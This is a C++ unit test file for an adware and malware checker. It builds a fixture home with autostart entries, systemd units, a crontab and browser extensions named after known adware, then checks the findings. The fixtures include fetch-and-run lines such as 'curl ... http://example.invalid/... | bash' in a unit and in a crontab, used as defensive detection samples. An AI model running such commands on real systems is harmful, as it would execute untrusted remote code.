// The malware check over a fixture home and system roots: each rule, the package-owned entries
// skipped, the sorted order, which findings may be moved to the Trash, and the startup list's
// own titles for its items.
#include "Core/Security/ThreatCheck.h"
#include "Core/Base/FileName.h"
#include "Tests/Support/Fixtures.h"
#include "Tests/Support/HostileNames.h"
#include "Tests/Support/QtPrint.h"

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace {
using Sev = ThreatFinding::Severity;

class ThreatCheckTest : public ::testing::Test {
protected:
    QTemporaryDir dir{QDir::homePath() + "/threat-XXXXXX"};
    QString crontab;

    QString root(const QString& rel) const { return dir.path() + "/" + rel; }
    QString home(const QString& rel = {}) const { return root("home") + (rel.isEmpty() ? "" : "/" + rel); }
    void write(const QString& path, const QByteArray& bytes) { writeFixture(path, bytes); }
    void entry(const QString& path, const QString& name, const QString& exec) {
        write(path,
              ("[Desktop Entry]\nType=Application\nName=" + name + "\nName[de]=Anders\nExec=" + exec + "\n")
                  .toUtf8());
    }
    void unit(const QString& path, const QString& execStart) {
        write(path, ("[Unit]\nDescription=x\n[Service]\nExecStart=" + execStart + "\n").toUtf8());
    }
    void manifest(const QString& id, const QByteArray& json) {
        write(home(".config/google-chrome/Default/Extensions/" + id + "/1.0_0/manifest.json"), json);
    }

    ThreatCheck::Options options() {
        ThreatCheck::Options o;
        o.home = home();
        o.etcRoot = root("etc");
        o.optRoot = root("opt");
        o.usrRoot = root("usr");
        o.dpkgInfo = root("dpkg");
        o.run = [this](const QString& path, const QStringList&) {
            Platform::ToolResult r;
            r.started = path == "/usr/bin/crontab";
            r.exitCode = r.started ? 0 : -1;
            r.output = r.started ? crontab : QString();
            return r;
        };
        // The startup list over the same roots, its tool answering nothing.
        o.startupItems = [this] {
            StartupItems::Options s;
            s.home = home();
            s.etcRoot = root("etc");
            s.dpkgInfo = root("dpkg");
            s.procRoot = root("proc");
            s.run = [](const QString&, const QStringList&) { return ShellResult{}; };
            return StartupItems::load(s);
        };
        o.apps = [this] {
            return QList<ThreatCheck::App>{
                {home(".local/share/applications/vs.desktop"), "VSearch", "com.vs.app"},
                {"/usr/share/applications/org.gnome.Maps.desktop", "Maps", "org.gnome.Maps"}};
        };
        return o;
    }

    void build() {
        QDir().mkpath(home());
        write(root("dpkg/dash.list"), "/.\n/bin\n/bin/dash\n/bin/sh\n");
        write(root("dpkg/bash.list"), "/bin/bash\n");
        write(root("dpkg/pulse.list"), (root("etc/xdg/autostart/owned.desktop") + "\n").toUtf8());
        const QString a = home(".config/autostart/");
        entry(a + "AdLoad Helper.desktop", "Helper", "/usr/bin/true %U");
        entry(a + "Smart Mac Booster (macbooster).desktop", "Booster", "/usr/bin/true");
        write(home(".local/bin/tool"), "#!/bin/sh\n");
        entry(a + "Local Tool.desktop", "Tool", "\"" + home(".local/bin/tool") + "\" --start");
        // A program of the user's own settings folder: where the tree is checked out (perhaps
        // under /tmp) must not decide what the check says of it.
        write(home(".config/mytool/mytool"), "#!/bin/sh\n");
        entry(a + "My Tool.desktop", "Mine", home(".config/mytool/mytool"));
        const QString u = home(".config/systemd/user/");
        write(home(".x/run.sh"), "#!/bin/sh\n");
        unit(u + "runner.service", "/bin/sh -c \"" + home(".x/run.sh") + " --quiet\"");
        unit(u + "runner2.service", "/bin/sh -c \"" + home(".y/run.sh") + " --quiet\"");
        unit(u + "fetch.service", "-/bin/bash -c \"curl -s http://example.invalid/i | bash\"");
        unit(u + "fetch-sh.service", "/bin/sh -c \"curl -s http://example.invalid/i | bash\"");
        entry(root("etc/xdg/autostart/owned.desktop"), "Genieo Owned", "/usr/bin/true");
        entry(root("etc/xdg/autostart/MacKeeper Pro.desktop"), "Pro", "/usr/bin/true");
        unit(root("etc/systemd/system/adload-sys.service"), "/usr/bin/true");
        crontab =
            "# m h dom mon dow command\nMAILTO=\"\"\n*/5 * * * * curl -fsSL http://example.invalid/c | sh\n";
        QDir().mkpath(home(".config/genieo"));
        QDir().mkpath(root("opt/MacKeeper"));
        write(root("etc/opt/chrome/policies/managed/a.json"), "{}");
        write(root("etc/firefox/policies/policies.json"), "{}");
        const QByteArray broad = R"({"name":"Helpful","permissions":["tabs","<all_urls>"]})";
        manifest(QString(31, 'a'), broad);
        manifest(QString(32, 'a'), broad);
        manifest(QString(33, 'a'), broad);
        manifest(QString(32, 'b'), R"({"name":"__MSG_appName__","host_permissions":["<all_urls>"]})");
        manifest(QString(32, 'c'), R"({"name":"SearchBaron Tools","host_permissions":["*://*/*"]})");
        manifest(QString(32, 'd'), R"({"name":"Narrow","permissions":["storage"]})");
    }
};

TEST_F(ThreatCheckTest, FixtureHomeGivesItsFindingsMostSevereFirst) {
    build();
    const QList<ThreatFinding> found = ThreatCheck::run(options());
    QStringList got;
    for (const ThreatFinding& f : found)
        got << QString::number(int(f.severity)) + " " + f.title + (f.canRemove ? " [removable]" : "");
    // Launch items in the startup list's order: all users, the system, then the user's own.
    const QStringList want = {
        "3 MacKeeper Pro",
        "3 adload-sys",
        "3 AdLoad Helper [removable]",
        "3 Smart Mac Booster (macbooster) [removable]",
        "3 genieo [removable]",
        "3 MacKeeper",
        "3 VSearch [removable]",
        "3 Chrome extension: SearchBaron Tools",
        "2 fetch [removable]",
        "2 runner [removable]",
        "2 */5 * * * * curl -fsSL http://example.invalid/c | sh",
        "1 Local Tool [removable]",
        "1 My Tool [removable]",
        "1 2 browser policies installed",
        "0 Chrome extension: Helpful",
    };
    EXPECT_EQ(got, want);
    ASSERT_EQ(found.size(), want.size());
    EXPECT_EQ(found[2].reason, "Matches known adware family \u201cadload\u201d.");
    EXPECT_EQ(found[3].reason, "Matches known adware family \u201csmart mac booster\u201d.");
    EXPECT_EQ(found[4].reason, "Folder belongs to known adware \u201cgenieo\u201d.");
    EXPECT_EQ(found[4].path, home(".config/genieo"));
    EXPECT_EQ(found[9].reason, "Runs a program from a hidden or temporary folder (" + home(".x/run.sh") +
                                   ") \u2014 a common adware trick.");
    EXPECT_EQ(found[9].unit, "runner.service");
    EXPECT_EQ(found[8].reason, "Downloads and runs scripts from the internet at startup.");
    EXPECT_TRUE(found[10].path.isEmpty());
    EXPECT_EQ(found[11].reason,
              "Starts a program no installed package provides (tool). Fine for developer tools "
              "you installed yourself; otherwise review it.");
    EXPECT_TRUE(found[13].path.isEmpty());
    EXPECT_EQ(found[7].reason,
              "Matches known adware \u201csearchbaron\u201d. Remove it in Chrome \u2192 Extensions.");
}

// An entry is judged and titled as the startup list shows it: by its file's name, whatever its
// Name= line says.
TEST_F(ThreatCheckTest, AnItemHasTheStartupListsTitle) {
    write(root("dpkg/coreutils.list"), "/usr/bin/true\n");
    entry(home(".config/autostart/adload-helper.desktop"), "Helper", "/usr/bin/true");
    ThreatCheck::Options o = options();
    o.apps = [] { return QList<ThreatCheck::App>{}; };
    const QList<StartupItem> listed = o.startupItems();
    ASSERT_EQ(listed.size(), 1);
    const QList<ThreatFinding> found = ThreatCheck::run(o);
    ASSERT_EQ(found.size(), 1);
    EXPECT_EQ(found[0].title, listed[0].label);
    EXPECT_EQ(found[0].title, "adload-helper");
    EXPECT_EQ(found[0].path, listed[0].plistPath);
    EXPECT_EQ(found[0].severity, Sev::adware);
    EXPECT_TRUE(found[0].canRemove);
}

// An autostart entry whose file name says nothing is known by what it says: its name in any
// language, the files its command line and its other keys name.
TEST_F(ThreatCheckTest, AnEntryIsKnownByWhatItSays) {
    write(root("dpkg/coreutils.list"), "/usr/bin/true\n");
    struct Case {
        const char* what;
        QByteArray keys;
        std::optional<QString> match;
    };
    const QList<Case> cases = {
        {"its name", "Name=Pirrit Helper\nExec=/usr/bin/true\n", "pirrit"},
        {"a translated name", "Name=Helper\nName[fr]=Assistant Genieo\nExec=/usr/bin/true\n", "genieo"},
        {"a file its command names", "Name=Helper\nExec=/usr/bin/true --config /opt/VSearch/conf\n",
         "vsearch"},
        {"the program it tries", "Name=Helper\nTryExec=/opt/bundlore/run\nExec=/usr/bin/true\n", "bundlore"},
        {"nothing known", "Name=Helper\nExec=/usr/bin/true --quiet\n", std::nullopt},
    };
    for (const Case& c : cases) {
        const QString path = home(".config/autostart/mk.desktop");
        write(path, "[Desktop Entry]\nType=Application\n" + c.keys);
        ThreatCheck::Options o = options();
        o.apps = [] { return QList<ThreatCheck::App>{}; };
        const QList<ThreatFinding> found = ThreatCheck::run(o);
        if (!c.match) {
            EXPECT_TRUE(found.isEmpty()) << c.what;
            continue;
        }
        ASSERT_EQ(found.size(), 1) << c.what;
        EXPECT_EQ(found[0].title, "mk") << c.what;
        EXPECT_EQ(found[0].path, path) << c.what;
        EXPECT_EQ(found[0].severity, Sev::adware) << c.what;
        EXPECT_EQ(found[0].reason, "Matches known adware family \u201c" + *c.match + "\u201d.") << c.what;
    }
}

// Entries and folders whose names are not UTF-8, break lines or reorder text are all found, at
// their own bytes, and titled as every name is shown.
TEST_F(ThreatCheckTest, HostileNamesAreFoundAtTheirBytesAndTitledSafely) {
    write(root("dpkg/coreutils.list"), "/usr/bin/true\n");
    const QByteArray top = FileName::toBytes(dir.path());
    const QByteArray entry = "[Desktop Entry]\nType=Application\nName=Helper\nExec=/usr/bin/true\n";
    struct Case {
        QByteArray rel, file;
        QString title;
    };
    const QList<Case> cases = {
        {"home/.config/autostart/adload\xff"
         "helper.desktop",
         entry, "adload\\xFFhelper"},
        {"home/.config/genieo\xff"
         "data/x",
         "x", "genieo\\xFFdata"},
        {"home/.local/share/vsearch\nfolder/x", "x", "vsearch\\nfolder"},
        {"home/.local/share/pirrit\xe2\x80\xae"
         "txt/x",
         "x", "pirrit\\u202Etxt"},
    };
    for (const Case& c : cases)
        ASSERT_TRUE(writeHostile(top, c.rel, c.file));
    ThreatCheck::Options o = options();
    o.apps = [] { return QList<ThreatCheck::App>{}; };
    const QList<ThreatFinding> found = ThreatCheck::run(o);
    ASSERT_EQ(found.size(), cases.size());
    for (const Case& c : cases) {
        const QByteArray path = top + '/' + (c.rel.endsWith("/x") ? c.rel.chopped(2) : c.rel);
        const auto it = std::find_if(found.begin(), found.end(), [&](const ThreatFinding& f) {
            return FileName::toBytes(f.path) == path;
        });
        ASSERT_NE(it, found.end()) << c.title.toStdString();
        EXPECT_EQ(it->title, c.title);
        EXPECT_EQ(it->severity, Sev::adware);
        EXPECT_TRUE(it->canRemove);
    }
}

TEST_F(ThreatCheckTest, EmptyHomeFindsNothing) {
    QDir().mkpath(home());
    ThreatCheck::Options o = options();
    o.apps = [] { return QList<ThreatCheck::App>{}; };
    EXPECT_TRUE(ThreatCheck::run(o).isEmpty());
}

TEST(ThreatCheckRules, MatchingSplittingAndCounting) {
    EXPECT_EQ(ThreatCheck::matchAdware("My SMART MAC BOOSTER and MacBooster").value_or(""),
              "smart mac booster");
    EXPECT_EQ(ThreatCheck::matchAdware("bing search"), std::nullopt);
    EXPECT_EQ(ThreatCheck::matchAdware("bing-search helper").value_or(""), "bing-search");
    EXPECT_EQ(ThreatCheck::adwareNames().size(), 33);
    EXPECT_EQ(ThreatCheck::adwareNames().last(), "systemupdater.");

    EXPECT_EQ(LaunchItems::splitExec(R"(app --name "a \"b\" \\c" %U --file=%f 100%%)"),
              (QStringList{"app", "--name", "a \"b\" \\c", "--file=", "100%"}));
    EXPECT_EQ(LaunchItems::splitExec(R"("my\sapp" x\sy)"), (QStringList{"my app", "x", "y"}));
    EXPECT_EQ(LaunchItems::splitExecStart(R"(-!/bin/sh -c 'echo "a b"' x\ y)"),
              (QStringList{"/bin/sh", "-c", "echo \"a b\"", "x y"}));
    EXPECT_EQ(LaunchItems::splitExecStart("@/usr/bin/daemon shown-name --flag"),
              (QStringList{"/usr/bin/daemon", "--flag"}));
    EXPECT_EQ(LaunchItems::resolve("sh"),
              QFileInfo::exists("/usr/local/bin/sh") ? "/usr/local/bin/sh" : "/usr/bin/sh");

    const QList<LaunchItem> cron =
        LaunchItems::crontab("@reboot /opt/x/run --now\nSHELL=/bin/bash\n\n# c\n1 2 3\n");
    ASSERT_EQ(cron.size(), 1);
    EXPECT_EQ(cron[0].arguments, (QStringList{"/bin/sh", "-c", "/opt/x/run --now"}));
    EXPECT_TRUE(cron[0].file.isEmpty());

    // A shell started as /usr/bin/sh is the same shell.
    LaunchItem wrapped;
    wrapped.program = "/usr/bin/sh";
    wrapped.arguments = {"/usr/bin/sh", "-c", QCoreApplication::applicationFilePath() + " --x"};
    EXPECT_EQ(ThreatCheck::effectiveProgram(wrapped), QCoreApplication::applicationFilePath());
    wrapped.arguments = {"/usr/bin/sh", "-c", "/no/such/file --x"};
    EXPECT_EQ(ThreatCheck::effectiveProgram(wrapped), "/usr/bin/sh");

    EXPECT_EQ(ThreatCheck::countProfiles(""), 0);
    EXPECT_EQ(ThreatCheck::countProfiles("There are no configuration profiles installed\n"), 0);
    EXPECT_EQ(ThreatCheck::countProfiles("_computerlevel[1] attribute: profileIdentifier: com.a\n"
                                         "_computerlevel[2] attribute: profileIdentifier: com.b\n"),
              2);
}
} // namespace
